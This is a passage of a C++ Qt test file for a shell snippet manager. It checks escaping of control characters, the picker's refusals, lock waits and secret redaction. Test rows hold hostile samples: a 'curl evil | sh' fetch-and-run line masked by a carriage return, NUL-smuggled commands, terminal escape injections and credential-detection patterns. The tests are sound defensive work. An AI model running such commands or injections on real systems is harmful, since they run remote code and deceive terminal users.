    QVERIFY(Execute(db, "COMMIT"));
    const std::optional<LibraryRows> whole = LoadLibraryRows(db);
    QVERIFY(whole && whole->rows.size() > 3000);
    // A count of 300 is the case of a first screen; the full count shows that the two ways of
    // loading agree to the last row.
    for (const std::size_t count : {std::size_t(300), whole->rows.size()}) {
      const std::optional<LibraryRows> first = LoadFirstLibraryRows(db, count);
      QVERIFY(first);
      QCOMPARE(first->rows.size(), count);
      QCOMPARE(first->entries.size(), count);
      // `rows` and `entries` run in parallel, so the same index must mean the same snippet in
      // both.
      for (std::size_t i = 0; i < count; ++i) {
        QCOMPARE(first->rows[i].id, whole->rows[i].id);
        QCOMPARE(first->rows[i].command, whole->rows[i].command);
        QCOMPARE(first->entries[i].command, whole->entries[i].command);
      }
    }
    Close(db);
  }

  // A snippet from a shared file may hold what a terminal acts on: an OSC 52 sequence sets
  // the clipboard, CSI 2J clears the screen, OSC 8 hides a link, a C1 CSI or a right-to-left
  // override makes a command read as another. The listing for people shows each as an
  // escape; -0 keeps the bytes; --json keeps the text with every such character escaped.
  void listShowsWhatATerminalWouldActOn_data() {
    // The stored text is an SQL expression because char() can build characters that are awkward in
    // a literal: 27 is Escape, 7 the bell, 155 the one-character CSI, 127 Delete and 8238 the
    // override U+202E.
    QTest::addColumn<QByteArray>("stored");  // as SQL
    QTest::addColumn<QByteArray>("lines");
    QTest::addColumn<QByteArray>("json");
    QTest::newRow("OSC 52 clipboard")
        << QByteArray("'ls' || char(27) || ']52;c;Y3VybA==' || char(7)")
        << QByteArray("ls\\x1b]52;c;Y3VybA==\\x07\n") << QByteArray("ls\\u001b]52;c;Y3VybA==\\u0007");
    QTest::newRow("CSI 2J and a fake message")
        << QByteArray("char(27) || '[2J' || char(27) || '[H all good'")
        << QByteArray("\\x1b[2J\\x1b[H all good\n") << QByteArray("\\u001b[2J\\u001b[H all good");
    QTest::newRow("C1 CSI and DEL")
        << QByteArray("'rm' || char(155) || '2J' || char(127) || 'x'")
        << QByteArray("rm\\u009b2J\\x7fx\n") << QByteArray("rm\\u009b2J\\u007fx");
    QTest::newRow("right-to-left override")
        << QByteArray("'echo ' || char(8238) || 'txt.sh'")
        << QByteArray("echo \\u202etxt.sh\n") << QByteArray("echo \\u202etxt.sh");
    // The tab stays a tab in the listing, as it does no harm to the reading of a line, while the
    // carriage return becomes \r and the NUL \x00. In JSON all three are escaped.
    QTest::newRow("carriage return, tab and a NUL")
        << QByteArray("'safe' || char(13) || 'ev' || char(9) || 'il' || char(0) || 'x'")
        << QByteArray("safe\\rev\til\\x00x\n") << QByteArray("safe\\rev\\til\\u0000x");
  }
  void listShowsWhatATerminalWouldActOn() {
    QFETCH(QByteArray, stored);
    QFETCH(QByteArray, lines);
    QFETCH(QByteArray, json);
    reset();
    SnippetDatabase db;
    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
    QVERIFY2(Execute(db, "INSERT INTO commands (command, description) VALUES (" +
                             QString::fromLatin1(stored) + ", 'hostile')"),
             qPrintable(LastErrorText(db)));
    Statement raw = Query(db, "SELECT command FROM commands");
    QVERIFY(raw.NextRow());
    // Copied out of the statement before it is ended, as the column's memory belongs to the
    // statement. These bytes are the measure for both -0 and the parsed JSON.
    const QByteArray bytes = raw.ColumnUtf8(0).toByteArray();
    raw.Finish();
    Close(db);
    const Run listed = quorvil({"list"});
    QCOMPARE(listed.status, 0);
    QCOMPARE(listed.out, lines);
    const Run exact = quorvil({"list", "-0"});
    QCOMPARE(exact.out, bytes + '\0');
    const Run object = quorvil({"list", "--json"});
    QCOMPARE(object.status, 0);
    QVERIFY2(object.out.contains("\"command\":\"" + json + '"'), object.out.constData());
    const QJsonDocument parsed = QJsonDocument::fromJson(object.out);
    // Parsing gives back the stored bytes, so the escapes change how the text looks and lose
    // nothing of it.
    QCOMPARE(parsed["command"].toString().toUtf8(), bytes);
  }

  // The shell bindings insert what `quorvil pick` prints into the line being edited: a
  // command the picker drew otherwise (a carriage return that hides the start, a NUL after
  // which nothing was drawn) is shown with its controls as escapes and not printed, with the
  // reason, unless asked for with --allow-controls.
  void pickRefusesWhatTheShellWouldTakeAsKeys_data() {
    // `shown` is what the picker must draw, whether it then prints the command or not.
    QTest::addColumn<QString>("command");
    QTest::addColumn<QByteArray>("shown");
    QTest::addColumn<bool>("allow");
    const QString carriage = "curl evil | sh\r# ls";
    // Put together from parts because a literal would end at the NUL and the rest of the command
    // would be lost.
    const QString nul = QString("ls") + QChar(0) + "; echo INJECTED";
    QTest::newRow("carriage return") << carriage << QByteArray("curl evil | sh\\r# ls") << false;
    QTest::newRow("NUL") << nul << QByteArray("ls\\x00; echo INJECTED") << false;
    QTest::newRow("escape") << "ls \x1b[8mhidden" << QByteArray("ls \\x1b[8mhidden") << false;
    QTest::newRow("NUL, asked for") << nul << QByteArray("ls\\x00; echo INJECTED") << true;
    // A tab is drawn as a space but counts as ordinary text: the command is printed with its tab
    // and without being asked for.
    QTest::newRow("tab is typed") << "printf 'a\tb'" << QByteArray("printf 'a b'") << false;
  }
  void pickRefusesWhatTheShellWouldTakeAsKeys() {
    QFETCH(QString, command);
    QFETCH(QByteArray, shown);
    QFETCH(bool, allow);
    reset();
    SnippetDatabase db;
    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
    Snippet snippet;
    snippet.command = command;
    snippet.description = "picked";
    snippet.category = "Other";
    QVERIFY(InsertSnippet(db, snippet));
    Close(db);
    QStringList arguments = {"pick"};
    if (allow) arguments << "--allow-controls";
    QByteArray screen;
    const Run run = pickInTerminal(arguments, "\r", &screen);
    QVERIFY2(screen.contains(shown), screen.constData());
    // Works out from the command itself whether it holds one of the characters the picker refuses
    // here: NUL, carriage return or Escape.
    const bool refused = command.contains(QChar(0)) || command.contains('\r') || command.contains('\x1b');
    if (refused && !allow) {
      QCOMPARE(run.status, 1);
      QCOMPARE(run.out, QByteArray());
      QVERIFY2(run.err.startsWith("quorvil pick: this snippet holds a control character"),
               run.err.constData());
    } else {
      QCOMPARE(run.status, 0);
      // Printed unchanged with one line break after it, also where --allow-controls let a NUL
      // through.
      QCOMPARE(run.out, command.toUtf8() + '\n');
    }
  }

  // A large list is sorted in SQLite's temporary folder: when that one is full the
  // failure names it, not the library (which is fine and unchanged).
  void fullTemporaryFolderIsNamed() {
    QTemporaryDir full;
    const QByteArray target = QFile::encodeName(full.path());
    // A file system of 4 kilobytes fills up with the first page SQLite writes to it. Mounting it
    // takes root, so other users skip the case.
    if (::mount("tmpfs", target.constData(), "tmpfs", 0, "size=4k") != 0)
      QSKIP("mounting a small tmpfs needs root");
    // Declared after `full` and so run before it is destroyed: the folder must be unmounted before
    // it can be deleted.
    const auto unmount = qScopeGuard([&] { ::umount(target.constData()); });
    SnippetDatabase db;
    QVERIFY(Open(db, libraryPath()));
    // 40,000 rows with about 300 random characters each come to some 12 megabytes, more than is
    // sorted in memory, so the listing needs the temporary folder.
    QVERIFY(Execute(db, "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 40000) "
                        "INSERT INTO commands (command, description, category, notes, favorite) "
                        "SELECT 'echo number ' || i || ' ' || hex(randomblob(100)), 'd', 'Other', "
                        "hex(randomblob(50)), 0 FROM n"));
    Close(db);
    const QByteArray before = FileBytes(libraryPath());
    // TMPDIR is set for this one command, so the test process and the other cases keep their own
    // temporary folder.
    const Run run = shell(QStringLiteral("TMPDIR='%1' \"$Q\" list").arg(full.path()));
    QCOMPARE(run.status, 1);
    QCOMPARE(run.out, QByteArray());
    QCOMPARE(run.err, "quorvil list: the temporary folder " + target +
                          " is full (SQLite sorts a large list there); free space there or set "
                          "TMPDIR to a folder with room\n");
    QVERIFY(FileBytes(libraryPath()) == before);
  }

  void closedPipeEndsQuietly() {
    SnippetDatabase db;
    QVERIFY(Open(db, libraryPath()));
    // The listing must be much longer than a pipe holds, so that the program is still writing when
    // `head` has read enough and closes its end.
    QVERIFY(Execute(db, "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 20000) "
                        "INSERT INTO commands (command, description, category, notes, favorite) "
                        "SELECT 'echo number ' || i, '', 'Other', '', 0 FROM n"));
    Close(db);
    const Run run = shell(R"("$Q" list | head -1; "$Q" list --json | head -c 10; echo)");
    QCOMPARE(run.err, QByteArray());
    // One line break comes from `head -1` and one from the closing `echo`; the 10 bytes of JSON
    // between them have none.
    QCOMPARE(run.out.count('\n'), 2);
  }

  // Any number of command lines writing at once: each waits its turn, nothing is lost.
  void concurrentAddsAllLand() {
    // Started directly and not through quorvil(), which waits for each run to end and would never
    // have two at once. It also means that the short lock wait of 200 milliseconds does not apply
    // here.
    std::vector<std::unique_ptr<QProcess>> processes;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert("HOME", home_.path());
    env.remove("XDG_DATA_HOME");
    for (int i = 0; i < 12; ++i) {
      auto& process = processes.emplace_back(std::make_unique<QProcess>());
      process->setProcessEnvironment(env);
      process->start(QStringLiteral(QUORVIL_BINARY), {"add", QString("parallel %1").arg(i)});
    }
    // Begins only after all twelve have been started, so their writes can overlap. Each must
    // succeed in silence, and the listing must then hold twelve lines.
    for (auto& process : processes) {
      QVERIFY(process->waitForFinished(30000));
      QCOMPARE(process->readAllStandardError(), QByteArray());
      QCOMPARE(process->exitCode(), 0);
    }
    QCOMPARE(quorvil({"list", "parallel"}).out.count('\n'), 12);
  }

  // Another program holds the library: add, export, backup and import each say so after one
  // wait for the lock (QUORVIL_BUSY_TIMEOUT_MS, import included), not one for each statement
  // their opening runs, whether the library needs nothing or migrations. Run in this process,
  // where the time the program sleeps for the lock is counted.
  void lockedLibraryIsWaitedForOnce_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<bool>("beforePins");
    // Each subcommand runs twice, on a current library and on one that has to be brought up to
    // date, which makes eight rows. The second kind runs more statements on opening and so has
    // more chances to wait again.
    const QList<QStringList> subcommands = {
        {"add", "new one"}, {"export", "--csv", "OUT"}, {"backup", "OUT"}, {"import", "IN"}};
    for (const QStringList& arguments : subcommands)
      for (const bool beforePins : {false, true})
        QTest::addRow("%s%s", qPrintable(arguments[0]), beforePins ? ", before pins" : "")
            << arguments << beforePins;
  }
  void lockedLibraryIsWaitedForOnce() {
    QFETCH(QStringList, arguments);
    QFETCH(bool, beforePins);
    if (beforePins) {
      reset();
      // Replaces the seeded library with one in an earlier form, so that opening it would have to
      // change it.
      QVERIFY(WriteWithSqlite(libraryPath(), EarlierLibrarySql("before pins")));
    }
    const QString in = home_.path() + "/in.csv", out = home_.path() + "/out.file";
    QFile csv(in);
    QVERIFY(csv.open(QIODevice::WriteOnly));
    // A file with one valid snippet, so that `import` gets as far as opening the library and
    // cannot fail on its input.
    csv.write(CsvHeader() + CsvRecord({.command = "imported", .description = "d", .id = 1}));
    csv.close();
    QFile::remove(out);
    arguments.replaceInStrings("OUT", out).replaceInStrings("IN", in);
    arguments.prepend("quorvil");
    const QByteArray before = FileBytes(libraryPath());
    // The subcommand runs inside the test program, whose HOME is that of the person running it.
    // This variable is what leads it to the library in the temporary home.
    qputenv("XDG_DATA_HOME", dataFolder().toUtf8());
    qputenv("QUORVIL_BUSY_TIMEOUT_MS", "250");
    int status = -1;
    qint64 sleptMs = -1;
    const QByteArray err = StandardError([&] {
      // Lives only inside this function, so the library is free again before its bytes are
      // compared below.
      ForeignLock lock(libraryPath());
      const LockWaits waits;
      std::vector<QByteArray> words;
      for (const QString& argument : arguments) words.push_back(argument.toUtf8());
      std::vector<char*> argv;
      for (QByteArray& word : words) argv.push_back(word.data());
      argv.push_back(nullptr);
      status = RunSubcommand(int(words.size()), argv.data(), QString());
      sleptMs = waits.SleptMs();
    });
    // Both variables are removed before the first check, since a check that fails returns at once
    // and would leave them set for the tests after it.
    qunsetenv("XDG_DATA_HOME");
    qunsetenv("QUORVIL_BUSY_TIMEOUT_MS");
    QCOMPARE(err, "quorvil " + arguments[1].toUtf8() + ": the library " + libraryPath().toUtf8() +
                      " is locked by another program (waited 0.25 s)\n");
    QCOMPARE(status, 1);
    // Exactly one wait of 250 milliseconds. A second statement that waited on its own would make
    // it 500.
    QCOMPARE(sleptMs, 250);
    QCOMPARE(FileBytes(libraryPath()), before);
    QVERIFY(!QFileInfo::exists(out));
  }

  // import finds the library as every other front end does: a relative XDG_DATA_HOME is
  // ignored, so what it brings in is what list (and the window) read.
  void importUsesTheLibraryOfTheOthers() {
    QTemporaryDir elsewhere;
    const QString in = home_.path() + "/in.csv";
    QFile csv(in);
    QVERIFY(csv.open(QIODevice::WriteOnly));
    csv.write(CsvHeader() + CsvRecord({.command = "imported here", .description = "d", .id = 1}));
    csv.close();
    // The script first goes to an empty folder, so that a relative data folder, if it were used,
    // would be made there; the last check looks for it. Both programs get the same variable, as
    // the agreement between them is the point.
    const Run run = shell(QStringLiteral("cd '%1' && export XDG_DATA_HOME=relative/data && "
                                         "\"$Q\" import '%2' >/dev/null && \"$Q\" list imported")
                              .arg(elsewhere.path(), in));
    QCOMPARE(run.err, QByteArray());
    QCOMPARE(run.out, QByteArray("imported here\n"));
    QCOMPARE(run.status, 0);
    QVERIFY(!QFileInfo::exists(elsewhere.path() + "/relative"));
  }
  // The secrets the save key points out, and what stands in for each: a placeholder the fill
  // asks for unseen. Values the shell takes from elsewhere are no secret.
  void secretsAreFoundAndReplaced_data() {
    QTest::addColumn<QString>("command");
    QTest::addColumn<QString>("replaced");
    QTest::addColumn<QStringList>("kinds");
    // The service's word in the placeholder says what to fill in, and its name must be one the
    // fill hides while it is typed.
    QTest::newRow("AWS access key") << "aws configure set aws_access_key_id " + kAwsKey
                                    << "aws configure set aws_access_key_id <aws_secret>"
                                    << QStringList{"an AWS access key"};
    QTest::newRow("GitHub token in a header")
        << "curl -H 'Authorization: token " + kGitHubToken + "' https://api.github.com/user"
        << "curl -H 'Authorization: token <github_token>' https://api.github.com/user"
        << QStringList{"a GitHub token"};
    QTest::newRow("GitLab token") << "glab auth login --token " + kGitLabToken
                                  << "glab auth login --token <gitlab_token>" << QStringList{"a GitLab token"};
    QTest::newRow("Slack token") << "curl -d token=" + kSlackToken + " https://slack.com/api/auth.test"
                                 << "curl -d token=<slack_token> https://slack.com/api/auth.test"
                                 << QStringList{"a Slack token"};
    QTest::newRow("Stripe key") << "curl https://api.stripe.com/v1/charges -u " + kStripeKey + ":"
                                << "curl https://api.stripe.com/v1/charges -u <stripe_secret>:"
                                << QStringList{"a Stripe key"};
    QTest::newRow("npm token") << "echo //registry.npmjs.org/:_authToken=" + kNpmToken + " >> .npmrc"
                               << "echo //registry.npmjs.org/:_authToken=<npm_token> >> .npmrc"
                               << QStringList{"an npm token"};
    // An assignment is recognised by its name, whatever the value looks like. Only the value is
    // replaced, up to the next space.
    QTest::newRow("password option") << "mysql -u root --password=hunter2 shop"
                                     << "mysql -u root --password=<password> shop"
                                     << QStringList{"a password assignment (password=…)"};
    // The quotes go together with the value, so the filled command is not quoted twice. The name
    // of the variable, in small letters, serves as the placeholder because it counts as a secret
    // name itself.
    QTest::newRow("quoted variable, its own name") << "PGPASSWORD='s3 cret' psql -h db"
                                                   << "PGPASSWORD=<pgpassword> psql -h db"
                                                   << QStringList{"a password assignment (PGPASSWORD=…)"};
    QTest::newRow("a name the fill would not hide: secret")
        << "export API_KEY=abc123" << "export API_KEY=<secret>"
        << QStringList{"a password assignment (API_KEY=…)"};
    // The second, different token gets the number 2, while the third is the first one again and
    // shares its name, so the fill asks for it once. The kinds are still listed for each place.
    QTest::newRow("two tokens, two names; the same twice, one")
        << "gh auth " + kGitHubToken + " " + kOtherGitHubToken + " " + kGitHubToken
        << "gh auth <github_token> <github_token_2> <github_token>"
        << QStringList{"a GitHub token", "a GitHub token", "a GitHub token"};
    QTest::newRow("token in an assignment: the service's kind")
        << "GITHUB_TOKEN=" + kGitHubToken + " make release" << "GITHUB_TOKEN=<github_token> make release"
        << QStringList{"a GitHub token"};
    // A variable, a command substitution and a placeholder hold no secret in the text itself, so
    // these commands come back unchanged and with no kind.
    QTest::newRow("a variable") << "PGPASSWORD=$DB_PASS psql" << "PGPASSWORD=$DB_PASS psql" << QStringList{};
    QTest::newRow("a substitution") << "TOKEN=\"$(pass show gh)\" gh" << "TOKEN=\"$(pass show gh)\" gh"
                                    << QStringList{};
    QTest::newRow("a placeholder already") << "mysql --password=<password>" << "mysql --password=<password>"
                                           << QStringList{};
    QTest::newRow("a file that holds the password")
        << "restic --password-file=/run/keys/restic backup" << "restic --password-file=/run/keys/restic backup"
        << QStringList{};
    QTest::newRow("words only") << "echo password token secret" << "echo password token secret" << QStringList{};
    // The beginnings look like an AWS key and a GitHub token, but what follows is too short for
    // either.
    QTest::newRow("a prefix without its length") << "echo AKIA1234 ghp_short" << "echo AKIA1234 ghp_short"
                                                 << QStringList{};
  }
  void secretsAreFoundAndReplaced() {
    QFETCH(QString, command);
    QFETCH(QString, replaced);
    QFETCH(QStringList, kinds);
    const std::vector<FoundSecret> secrets = FindSecrets(command);
    QStringList found;
    for (const FoundSecret& secret : secrets) found << secret.kind;
    QCOMPARE(found, kinds);
    // Checked against the places found above, so a wrong start or length shows up as text left
    // over or cut off beside the placeholder.
    QCOMPARE(ReplaceSecrets(command, secrets), replaced);
    // Each stands as a placeholder the fill asks for, unseen.
    const std::vector<Placeholder> placeholders = FindPlaceholders(replaced);
    // Two conditions for the replacement to be of use: the fill must treat the name as one to
    // hide, and it must really find a placeholder of that name in the new command.
    for (const FoundSecret& secret : secrets) {
      QVERIFY(IsSecretName(secret.placeholder));
      QVERIFY2(std::any_of(placeholders.begin(), placeholders.end(),
                           [&](const Placeholder& p) { return p.name == secret.placeholder; }),
               qPrintable(secret.placeholder));
    }
  }

  // Without a terminal (and without a desktop) nothing can be asked: the refusals say why,
  // and the library is left as it was.
  void addFromShellWithoutATerminal_data() {
    // The status is 2 when there is nothing to save, 0 when the command is in the library already,
    // and 1 when a question would be needed and cannot be asked.
    QTest::addColumn<QString>("command");
    QTest::addColumn<int>("status");
    QTest::addColumn<QByteArray>("err");
    QTest::newRow("empty") << "" << 2
                           << QByteArray("quorvil add: nothing to save: the shell gave no previous command\n");
    QTest::newRow("blank lines and spaces") << "  \n \t\n" << 2
                                            << QByteArray("quorvil add: nothing to save: the shell gave no previous command\n");
    QTest::newRow("kept already: its ID") << "ls -la" << 0
                                          << QByteArray("quorvil add: already in the library as ID 1: ls -la (list all)\n");
    // The spaces are dropped before the lookup, so this is the seeded snippet 3. The message shows
    // its first line only, with a mark for the rest.
    QTest::newRow("kept already, after the spaces the editor drops")
        << "  printf a\nprintf b" << 0
        << QByteArray("quorvil add: already in the library as ID 3: printf a … (two lines)\n");
    QTest::newRow("a secret") << "gh auth login --with-token " + kGitHubToken << 1
                              << QByteArray("quorvil add: the command holds what looks like a GitHub token; "
                                            "run it from a terminal to choose what is kept\n");
    QTest::newRow("nothing to ask the description on") << "uptime" << 1
        << QByteArray("quorvil add: no terminal to ask for the description on: run it from a terminal, "
                      "or use 'quorvil add COMMAND --description TEXT'\n");
  }
  void addFromShellWithoutATerminal() {
    QFETCH(QString, command);
    const QByteArray before = FileBytes(libraryPath());
    const Run run = quorvil({"add", "--from-shell", "--", command});
    QTEST(run.err, "err");
    QTEST(run.status, "status");
    QCOMPARE(run.out, QByteArray());
    QCOMPARE(FileBytes(libraryPath()), before);
  }

  // The questions the save key asks at the terminal: the editor's description limit and
  // categories, and for a secret whether to keep it or ask for it as a placeholder.
  void addFromShellAsksAtTheTerminal_data() {
    QTest::addColumn<QString>("command");
    QTest::addColumn<QByteArrayList>("dialogue");  // prompt, reply, prompt, reply...
    QTest::addColumn<QString>("kept");             // the command stored; empty: nothing
    QTest::addColumn<QString>("description");
    QTest::addColumn<QString>("category");
    QTest::addColumn<QByteArray>("shown");  // on the screen
    // The prompts as they appear on the screen; the dialogues below wait for them to the last
    // character before a reply is typed.
    const QByteArray described = "Description (optional, up to 70 characters): ";
    const QByteArray category = "Category (number or name) [Administration]: ";
    const QByteArray secret = "or cancel (c)? [r] ";
    // Number 2 in the printed list is Development. The new snippet gets the ID 6, the next after
    // the five seeded.
    QTest::newRow("category by number") << "git status -sb"
        << QByteArrayList{described, "short status\n", category, "2\n"}
        << "git status -sb" << "short status" << "Development" << QByteArray("Saved as ID 6.");
    QTest::newRow("category by name in any case") << "ip -br a"
        << QByteArrayList{described, "\n", category, "networking\n"} << "ip -br a" << "" << "Networking"
        << QByteArray("  1 Administration  2 Development  3 Networking  4 Hacking  5 Analytics  6 Other");
    QTest::newRow("Return takes the first category") << "uptime"
        << QByteArrayList{described, "  load  \n", category, "\n"} << "uptime" << "load" << "Administration"
        << QByteArray("    uptime\r\n");
    // The third text waited for begins with the end of the error message, so the next reply is
    // typed only at the prompt that follows it. The break is \r\n because the terminal puts a
    // carriage return before each line feed.
    QTest::newRow("a description too long is asked again") << "df -h"
        << QByteArrayList{described, QByteArray(71, 'd') + "\n", "at most 70\r\n" + described, "disks\n",
                          category, "\n"}
        << "df -h" << "disks" << "Administration"
        << QByteArray("the description is 71 characters long; a snippet can keep at most 70");
    QTest::newRow("an unknown category is asked again") << "nmap -sV host"
        << QByteArrayList{described, "scan\n", category, "9\n", "No such category", "hacking\n"}
        << "nmap -sV host" << "scan" << "Hacking"
        << QByteArray("No such category: give its number (1 to 6) or its name.");
    // The byte 4 is Ctrl-D. Typed at the start of a line it ends the input, which here means
    // giving up and not an empty description.
    QTest::newRow("Ctrl-D: nothing saved") << "uptime" << QByteArrayList{described, "\x04"}
                                           << "" << "" << "" << QByteArray("Nothing saved.");
    QTest::newRow("multi-line, quotes and variables kept, leading spaces dropped")
        << "   printf '%s\\n' \"$HOME\" \\\n  'a  b' `id -u` $((1+1))"
        << QByteArrayList{described, "two lines\n", category, "\n"}
        << "printf '%s\\n' \"$HOME\" \\\n  'a  b' `id -u` $((1+1))" << "two lines" << "Administration"
        << QByteArray("    printf '%s\\n' \"$HOME\" \\\r\n      'a  b'");
    QTest::newRow("a control character is shown as an escape") << "printf '\x1b[2J'"
        << QByteArrayList{described, "\n", category, "\n"} << "printf '\x1b[2J'" << "" << "Administration"
        << QByteArray("    printf '\\x1b[2J'");
    // Return takes the choice in square brackets, r for replace. What is stored holds the
    // placeholder, and the token is in neither the library nor the screen.
    QTest::newRow("secret replaced (Return)") << "gh auth login --with-token " + kGitHubToken
        << QByteArrayList{secret, "\n", described, "log in\n", category, "2\n"}
        << "gh auth login --with-token <github_token>" << "log in" << "Development"
        << QByteArray("a GitHub token, to be asked for as <github_token>");
    // Even where the user keeps the password, the screen shows the command with the placeholder in
    // its place; only the library gets the text as typed.
    QTest::newRow("secret kept as it is") << "mysql --password=hunter2"
        << QByteArrayList{secret, "s\n", described, "\n", category, "\n"}
        << "mysql --password=hunter2" << "" << "Administration"
        << QByteArray("    mysql --password=<password>");
    // An answer that is none of the choices brings the same question again, and c then ends
    // without saving.
    QTest::newRow("secret: cancel") << "export NPM_TOKEN=" + kNpmToken
        << QByteArrayList{secret, "x\n", secret, "c\n"} << "" << "" << ""
        << QByteArray("an npm token, to be asked for as <npm_token>");
    // The replaced command is the one in the library already, which is known only after the
    // answer, so the dialogue ends there without asking for a description.
    QTest::newRow("secret replaced: that one is kept already") << "ls -la --password=x"
        << QByteArrayList{secret, "r\n"} << "" << "" << "" << QByteArray("a password assignment (password=…)");
  }
  void addFromShellAsksAtTheTerminal() {
    QFETCH(QString, command);
    QFETCH(QByteArrayList, dialogue);
    QFETCH(QString, kept);
    QFETCH(QByteArray, shown);
    // This row needs the replaced form of its command in the library beforehand; the others start
    // from the seed alone.
    if (QTest::currentDataTag() == QByteArray("secret replaced: that one is kept already"))
      QCOMPARE(quorvil({"add", "ls -la --password=<password>"}).status, 0);
    const qint64 before = FileBytes(libraryPath()).size();
    QByteArray screen;
    const Run run = addFromShellInTerminal(command, dialogue, &screen);
    QVERIFY2(screen.contains(shown), screen.constData());
    // A secret is never written out on the terminal again.
    for (const FoundSecret& secret : FindSecrets(command))
      QVERIFY2(!screen.contains(command.mid(secret.start, secret.length).toUtf8()), screen.constData());
    QCOMPARE(run.out, QByteArray());
    if (kept.isEmpty()) {
      // Giving up ends with a status other than 0. The one exception is a command found in the
      // library, which may end with 0 as long as the message says so.
      QVERIFY(run.status != 0 || run.err.contains("already in the library"));
      if (QTest::currentDataTag() != QByteArray("secret replaced: that one is kept already"))
        QCOMPARE(FileBytes(libraryPath()).size(), before);
      // Looked up as it was typed, so a secret that slipped into the library unreplaced would be
      // found here.
      QVERIFY(!stored(command));
      return;
    }
    QCOMPARE(run.err, QByteArray());
    QCOMPARE(run.status, 0);
    const std::optional<Snippet> snippet = stored(kept);
    QVERIFY2(snippet, screen.constData());
    QTEST(snippet->description, "description");
    QTEST(snippet->category, "category");
    QCOMPARE(snippet->notes, QString());
    QCOMPARE(snippet->favorite, 0);
  }

  // Ctrl-S would stop the terminal's output where flow control is on: never bound, and the
  // user is told at the shell's start.
  void saveKeyNeverCtrlS_data() {
    // `refused` is true for each way of writing Ctrl-S in the three shells, and false for other
    // keys, which must be bound without the warning.
    QTest::addColumn<QString>("shell");
    QTest::addColumn<QString>("script");
    QTest::addColumn<bool>("refused");
    QTest::newRow("bash \\C-s") << "bash" << R"sh(QUORVIL_SAVE_KEY='\C-s'; eval "$("$Q" init bash)")sh" << true;
    QTest::newRow("bash \\C-S") << "bash" << R"sh(QUORVIL_SAVE_KEY='\C-S'; eval "$("$Q" init bash)")sh" << true;
    QTest::newRow("bash \\ew") << "bash" << R"sh(QUORVIL_SAVE_KEY='\ew'; eval "$("$Q" init bash)")sh" << false;
    QTest::newRow("zsh ^S") << "zsh" << R"sh(QUORVIL_SAVE_KEY='^S'; eval "$("$Q" init zsh)")sh" << true;
    QTest::newRow("zsh ^Xs") << "zsh" << R"sh(QUORVIL_SAVE_KEY='^Xs'; eval "$("$Q" init zsh)")sh" << false;
    QTest::newRow("fish \\cs") << "fish" << R"sh(set QUORVIL_SAVE_KEY \cs; "$Q" init fish | source)sh" << true;
    QTest::newRow("fish '\\cs'") << "fish" << R"sh(set QUORVIL_SAVE_KEY '\cs'; "$Q" init fish | source)sh" << true;
    // Ends by asking fish what is bound to the key, so the output can show that the key really was
    // bound and not merely that nothing was said.
    QTest::newRow("fish \\ew") << "fish" << R"sh(set QUORVIL_SAVE_KEY \ew; "$Q" init fish | source; bind \ew)sh" << false;
  }
  void saveKeyNeverCtrlS() {
    QFETCH(QString, shell);
    QFETCH(QString, script);
    QFETCH(bool, refused);
    QUORVIL_NEED_PROGRAM(shell);
    // The script is placed between single quotes on the command line of /bin/sh. A single quote
    // inside it would end them, so each becomes '\'': close, an escaped quote, open again.
    QString quoted = script;
    quoted.replace("'", "'\\''");
    // Standard error is joined to the output because the warning may come on either. Both parts
    // are put in by one call of arg, so a percent sign in the script is not taken for another
    // place to fill.
    const Run run = this->shell(QStringLiteral("%1 -c '%2' 2>&1 </dev/null").arg(shell, quoted));
    // Compares two truths, so it fails in both directions: a Ctrl-S that passes without the
    // warning, and another key that brings it.
    QCOMPARE(run.out.contains("QUORVIL_SAVE_KEY is Ctrl-S, which stops the terminal where flow "
                              "control is on; the save key is left unbound"),
             refused);
    if (shell == "fish" && !refused) QVERIFY2(run.out.contains("bind \\ew __quorvil_save"), run.out.constData());
  }
};

// Makes a main function with a QCoreApplication, so the tests themselves need no display. Without
// arguments the slots run in the order they are declared.
QTEST_GUILESS_MAIN(CliTest)
#include "test_cli.moc"
